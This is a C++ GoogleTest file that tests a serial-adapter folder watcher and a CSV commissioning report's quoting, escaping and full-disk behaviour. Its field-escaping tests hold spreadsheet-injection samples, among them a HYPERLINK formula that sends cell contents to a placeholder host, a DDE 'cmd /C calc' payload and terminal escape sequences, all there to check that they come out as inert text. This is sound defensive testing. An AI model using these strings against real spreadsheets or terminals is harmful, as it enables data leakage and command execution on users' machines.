// The pieces of commission on their own: the folder watch that sees
// adapters come and go, and the report's rows: safe for a spreadsheet and
// a terminal, whole or not at all on a full disk, and only in a regular
// file.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <poll.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <time.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>

#include "commissionreport.h"
#include "filesizelimit.h"
#include "inotifywatcher.h"
#include "scopedenv.h"
#include "smalldisk.h"
#include "tempdir.h"
#include "usbidentity.h"

namespace corvane {

void PrintTo(const DeviceEvent& e, std::ostream* os) {
  *os << (e.kind == DeviceEvent::Kind::Added ? "added " : "removed ") << e.path;
}

namespace {

namespace fs = std::filesystem;
using Kind = DeviceEvent::Kind;

// Waits up to a second for the watch to report something, then takes it.
std::vector<DeviceEvent> NextEvents(DeviceWatcher& watcher) {
  pollfd fd{watcher.Fd(), POLLIN, 0};
  ::poll(&fd, 1, 1000);
  return watcher.TakeEvents();
}

TEST(FolderWatch, SeesSerialAdaptersComeAndGoAndNothingElse) {
  test::TempDir dir;
  const std::string dev = dir / "dev";
  fs::create_directories(dev);
  dir.Write("dev/ttyUSB9", "");  // present before the watch
  std::string error;
  const auto watcher = WatchFolder(dev, IsUsbSerialName, error);
  ASSERT_NE(watcher, nullptr) << error;
  EXPECT_EQ(FolderDevices(dev, IsUsbSerialName), std::vector<std::string>{dev + "/ttyUSB9"});

  dir.Write("dev/ttyS4", "");  // no adapter
  dir.Link("dev/ttyUSB0", "/dev/null");
  dir.Write("dev/ttyACM1", "");
  EXPECT_EQ(NextEvents(*watcher), (std::vector<DeviceEvent>{{Kind::Added, dev + "/ttyUSB0"},
                                                            {Kind::Added, dev + "/ttyACM1"}}));
  fs::remove(dev + "/ttyUSB0");
  fs::rename(dev + "/ttyACM1", dir / "ttyACM1");  // moved out
  fs::rename(dir / "ttyACM1", dev + "/ttyUSB3");  // moved in under another name
  EXPECT_EQ(NextEvents(*watcher), (std::vector<DeviceEvent>{{Kind::Removed, dev + "/ttyUSB0"},
                                                            {Kind::Removed, dev + "/ttyACM1"},
                                                            {Kind::Added, dev + "/ttyUSB3"}}));
  EXPECT_EQ(watcher->Failure(), "");
  EXPECT_TRUE(watcher->TakeEvents().empty()) << "nothing waits";

  fs::remove_all(dev);
  NextEvents(*watcher);
  EXPECT_EQ(watcher->Failure(), dev + " has gone");
}

TEST(FolderWatch, AFolderThatCannotBeWatchedSaysWhy) {
  std::string error;
  EXPECT_EQ(WatchFolder("/nonexistent/dev", IsUsbSerialName, error), nullptr);
  EXPECT_EQ(error, "cannot watch /nonexistent/dev: No such file or directory");
}

// The lines of a report, each checked to be a whole row (its columns
// all there): no row cut short, none glued onto another.
std::vector<std::string> WholeRows(const std::string& text) {
  std::vector<std::string> rows;
  EXPECT_TRUE(text.empty() || text.back() == '\n') << "ends inside a row: " << text;
  std::size_t start = 0;
  while (start < text.size()) {
    const std::size_t end = text.find('\n', start);
    const std::string line = text.substr(start, end - start);
    EXPECT_EQ(std::count(line.begin(), line.end(), ','), 10) << line;
    rows.push_back(line);
    start = end == std::string::npos ? text.size() : end + 1;
  }
  return rows;
}

std::string FileText(const std::string& path) {
  std::ifstream file(path, std::ios::binary);
  return {std::istreambuf_iterator<char>(file), {}};
}

CommissionRow NumberedRow(int n) {
  CommissionRow row;
  row.time = "2026-05-04T09:12:44+02:00";
  row.device = "/dev/ttyUSB" + std::to_string(n);
  row.model = "TORVIK-A";
  row.result = "written and verified";
  row.before =
      "06 08 01 00 0A 01 1C 01 00 00 00 00 FF FF FF FF 01 00 02 00 00 00 00 00 00 00 01 00";
  row.after = row.before;
  row.durationMs = 400 + n;
  row.version = "2.0.0.1";
  return row;
}

TEST(CommissionReport, RowsQuoteWhatNeedsItAndKeepTheColumns) {
  CommissionRow row;
  row.time = "2026-05-04T09:12:44+02:00";
  row.device = "/dev/ttyUSB0";
  row.byId = "/dev/serial/by-id/usb-FTDI_FT232R_USB_UART_A12345-if00-port0";
  row.usbId = "0403:6001";
  row.usbSerial = "A1,2\"3";
  row.model = "TORVIK-A";
  row.result = "Invalid serial port! /dev/ttyUSB0: permission denied, join 'dialout'";
  row.before = "06 08 01";
  row.durationMs = 412;
  row.version = "2.0.0.1";
  EXPECT_EQ(FormatCommissionRow(row),
            "2026-05-04T09:12:44+02:00,/dev/ttyUSB0,"
            "/dev/serial/by-id/usb-FTDI_FT232R_USB_UART_A12345-if00-port0,0403:6001,"
            "\"A1,2\"\"3\",TORVIK-A,"
            "\"Invalid serial port! /dev/ttyUSB0: permission denied, join 'dialout'\","
            "06 08 01,,412,2.0.0.1");
  EXPECT_EQ(std::string(CommissionReportHeader()),
            "time,device,by_id,usb_id,usb_serial,model,result,before,after,duration_ms,version");
}

// A USB serial number (or a device's name) is whatever its maker put
// there: a spreadsheet must show it as text, never run it, and a terminal
// that shows the file must not obey it.
struct SerialField {
  const char* name;
  std::string serial;
  std::string field;  // as the row holds it
};

std::ostream& operator<<(std::ostream& os, const SerialField& c) {
  return os << c.name;
}

class ReportFieldTest : public testing::TestWithParam<SerialField> {};

TEST_P(ReportFieldTest, FormulasShowAsTextAndControlsAsEscapes) {
  CommissionRow row;
  row.usbSerial = GetParam().serial;
  row.result = "written and verified";
  EXPECT_EQ(FormatCommissionRow(row), ",,,," + GetParam().field + ",,written and verified,,,0,");
}

INSTANTIATE_TEST_SUITE_P(
    Cases, ReportFieldTest,
    testing::Values(SerialField{"Hyperlink", "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")",
                                "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"x\"\")\""},
                    SerialField{"Dde", "+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
                    SerialField{"At", "@SUM(1+1)", "'@SUM(1+1)"},
                    SerialField{"Minus", "-2+3", "'-2+3"},
                    SerialField{"TabFirst", "\t=1+1", "'\\t=1+1"},
                    SerialField{"CarriageReturnFirst", "\r=1+1", "'\\r=1+1"},
                    SerialField{"FormulaSignInside", "A12=345", "A12=345"},
                    SerialField{"Terminal", "\x1B[2J\x1B]0;x\a", "\\x1B[2J\\x1B]0;x\\x07"},
                    SerialField{"LineBreak", "A1\nA2,B", "\"A1\\nA2,B\""},
                    SerialField{"Plain", "A12345", "A12345"}),
    [](const testing::TestParamInfo<SerialField>& info) { return info.param.name; });

TEST(CommissionReport, DeviceNamesAreEscapedInEveryField) {
  CommissionRow row;
  row.device = "/dev/bench/\x1B]0;title\a";
  row.byId = "/dev/serial/by-id/=cmd";
  row.result = "Invalid serial port! /dev/bench/\x1B]0;title\a: Permission denied";
  EXPECT_EQ(FormatCommissionRow(row),
            ",/dev/bench/\\x1B]0;title\\x07,/dev/serial/by-id/=cmd,,,,"
            "Invalid serial port! /dev/bench/\\x1B]0;title\\x07: Permission denied,,,0,");
}

TEST(CommissionReport, LocalTimeCarriesItsOffset) {
  struct Case {
    const char* zone;
    const char* expected;
  };
  // 2026-07-01 10:00:00 UTC
  const auto when = std::chrono::system_clock::from_time_t(1782900000);
  for (const Case& c : {Case{"UTC0", "2026-07-01T10:00:00+00:00"},
                        Case{"CET-1CEST,M3.5.0,M10.5.0/3", "2026-07-01T12:00:00+02:00"},
                        Case{"<-0330>3:30", "2026-07-01T06:30:00-03:30"}}) {
    const test::ScopedEnv zone("TZ", c.zone);
    ::tzset();
    EXPECT_EQ(LocalIsoTime(when), c.expected) << c.zone;
  }
  ::tzset();
}

TEST(CommissionReport, TheHeaderGoesOnlyIntoANewFile) {
  test::TempDir dir;
  const std::string path = dir / "line.csv";
  CommissionRow row;
  row.result = "written and verified";
  std::string error;
  for (int run = 0; run < 2; ++run) {
    CommissionReport report;
    ASSERT_TRUE(report.Open(path, error)) << error;
    ASSERT_TRUE(report.Append(row, error)) << error;
  }
  const std::string header = CommissionReportHeader();
  const std::string line = FormatCommissionRow(row);
  std::ifstream file(path);
  const std::string text{std::istreambuf_iterator<char>(file), {}};
  EXPECT_EQ(text, header + "\n" + line + "\n" + line + "\n");

  CommissionReport refused;
  EXPECT_FALSE(refused.Open(dir / "no/such/folder.csv", error));
  EXPECT_EQ(error, "cannot open the report " + (dir / "no/such/folder.csv") +
                       " for appending: No such file or directory");
}

// How the room for the report runs out: a file-size limit (ulimit -f,
// which binds root too and fails a write part-way) or a real file system
// with no block left.
enum class NoRoom { FileSizeLimit, FullDisk };

class ReportRoomTest : public testing::TestWithParam<NoRoom> {
 protected:
  void SetUp() override {
    if (GetParam() == NoRoom::FullDisk && !m_disk.Active())
      GTEST_SKIP() << "no small disk can be mounted here";
  }

  std::string ReportPath() const {
    return GetParam() == NoRoom::FullDisk ? m_disk / "line3.csv" : m_dir / "line3.csv";
  }
  void LeaveNoRoom() {
    if (GetParam() == NoRoom::FullDisk) {
      m_disk.FillUp();
    } else {
      m_limit.emplace(fs::file_size(ReportPath()) + 1000);
      ASSERT_TRUE(m_limit->Active());
    }
  }
  void GiveRoomBack() {
    m_limit.reset();
    fs::remove(m_disk / "filler");
  }
  const char* Reason() const {
    return GetParam() == NoRoom::FullDisk ? "No space left on device" : "File too large";
  }

  test::TempDir m_dir;
  test::SmallDisk m_disk{16 * 1024};
  std::optional<test::FileSizeLimit> m_limit;
};

// Rows go in until there is no room; the row that does not fit whole is
// not there at all, the file ends with the last whole row, and once there
// is room again the next row follows it on a line of its own.
TEST_P(ReportRoomTest, ARowThatDoesNotFitIsCutBackToTheLastWholeRow) {
  const std::string path = ReportPath();
  std::string error;
  CommissionReport report;
  ASSERT_TRUE(report.Open(path, error)) << error;
  LeaveNoRoom();
  int written = 0;
  while (report.Append(NumberedRow(written), error)) {
    ++written;
    ASSERT_LT(written, 1000) << "the room never ran out";
  }
  EXPECT_EQ(error, "cannot write the report " + path + ": " + Reason());
  const std::vector<std::string> rows = WholeRows(FileText(path));
  ASSERT_EQ(rows.size(), static_cast<std::size_t>(written) + 1);
  EXPECT_EQ(rows.front(), CommissionReportHeader());
  ASSERT_GT(written, 0);
  EXPECT_EQ(rows.back(), FormatCommissionRow(NumberedRow(written - 1)));
  // Tried again without room: still nothing of it.
  EXPECT_FALSE(report.Append(NumberedRow(written), error));
  EXPECT_EQ(WholeRows(FileText(path)), rows);

  GiveRoomBack();
  ASSERT_TRUE(report.Append(NumberedRow(written), error)) << error;
  EXPECT_EQ(WholeRows(FileText(path)).back(), FormatCommissionRow(NumberedRow(written)));
}

INSTANTIATE_TEST_SUITE_P(Cases, ReportRoomTest,
                         testing::Values(NoRoom::FileSizeLimit, NoRoom::FullDisk),
                         [](const testing::TestParamInfo<NoRoom>& info) {
                           return info.param == NoRoom::FullDisk ? "FullDisk" : "FileSizeLimit";
                         });

// A file that an older program or an editor left without its last line
// end: the next row starts on a line of its own instead of being glued on.
TEST(CommissionReport, ARowNeverGluesOntoALineLeftOpen) {
  test::TempDir dir;
  const std::string header = CommissionReportHeader();
  const std::string path =
      dir.Write("line3.csv", header + "\n" + FormatCommissionRow(NumberedRow(0)));
  std::string error;
  {
    CommissionReport report;
    ASSERT_TRUE(report.Open(path, error)) << error;
    ASSERT_TRUE(report.Append(NumberedRow(1), error)) << error;
    ASSERT_TRUE(report.Append(NumberedRow(2), error)) << error;
  }
  EXPECT_EQ(WholeRows(FileText(path)),
            (std::vector<std::string>{header, FormatCommissionRow(NumberedRow(0)),
                                      FormatCommissionRow(NumberedRow(1)),
                                      FormatCommissionRow(NumberedRow(2))}));
}

// Only a regular file takes rows: a FIFO would hold the start until some
// program read it (and then get rows nobody keeps), a device would get
// them on its line. Each is refused at once, with what it is.
TEST(CommissionReport, AnythingButARegularFileIsRefusedWithoutWaiting) {
  test::TempDir dir;
  const std::string fifo = dir / "fifo.csv";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const std::string linked = dir.Link("link.csv", fifo);
  struct Case {
    std::string path;
    std::string what;
  };
  for (const Case& c : {Case{fifo, "a FIFO"}, Case{linked, "a FIFO"},
                        Case{"/dev/null", "a character device"}, Case{dir.Path(), "a directory"}}) {
    CommissionReport report;
    std::string error;
    EXPECT_FALSE(report.Open(c.path, error)) << c.path;
    EXPECT_EQ(error, "the report " + c.path + " is " + c.what + ", not a regular file");
  }
  // A reader waiting on the FIFO changes nothing.
  const int reader = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
  ASSERT_GE(reader, 0);
  CommissionReport report;
  std::string error;
  EXPECT_FALSE(report.Open(fifo, error));
  char byte = 0;
  EXPECT_LE(::read(reader, &byte, 1), 0) << "the FIFO got something";
  ::close(reader);
}

}  // namespace
}  // namespace corvane
